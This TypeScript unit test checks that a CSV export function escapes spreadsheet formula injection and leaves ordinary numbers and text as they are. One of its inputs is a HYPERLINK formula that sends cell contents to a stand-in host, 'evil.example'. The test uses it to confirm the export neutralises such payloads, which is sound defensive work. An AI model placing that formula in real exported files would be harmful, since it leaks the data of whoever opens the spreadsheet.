import assert from 'node:assert/strict';
import { test } from 'node:test';
import { csvField } from '../../../src/functions/userData/exportFormats.js';

test('a CSV cell a spreadsheet would run as a formula is kept as text; numbers stay numbers', () => {
  const cases: [unknown, string][] = [
    ['=HYPERLINK("http://evil.example/?leak="&A2,"x")', `"'=HYPERLINK(""http://evil.example/?leak=""&A2,""x"")"`],
    ['+cmd', "'+cmd"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A2)', "'@SUM(A1:A2)"],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', `"'\r=1+1"`],
    ['Oats', 'Oats'],
    ['a=b', 'a=b'],
    [-20, '-20'],
    [-2.5, '-2.5'],
    ['-20', '-20'],
    ['+1.5e3', '+1.5e3'],
    [['cardio', 'sport'], '"[""cardio"",""sport""]"'],
    [null, ''],
  ];
  for (const [value, cell] of cases) assert.equal(csvField(value), cell, JSON.stringify(value));
});
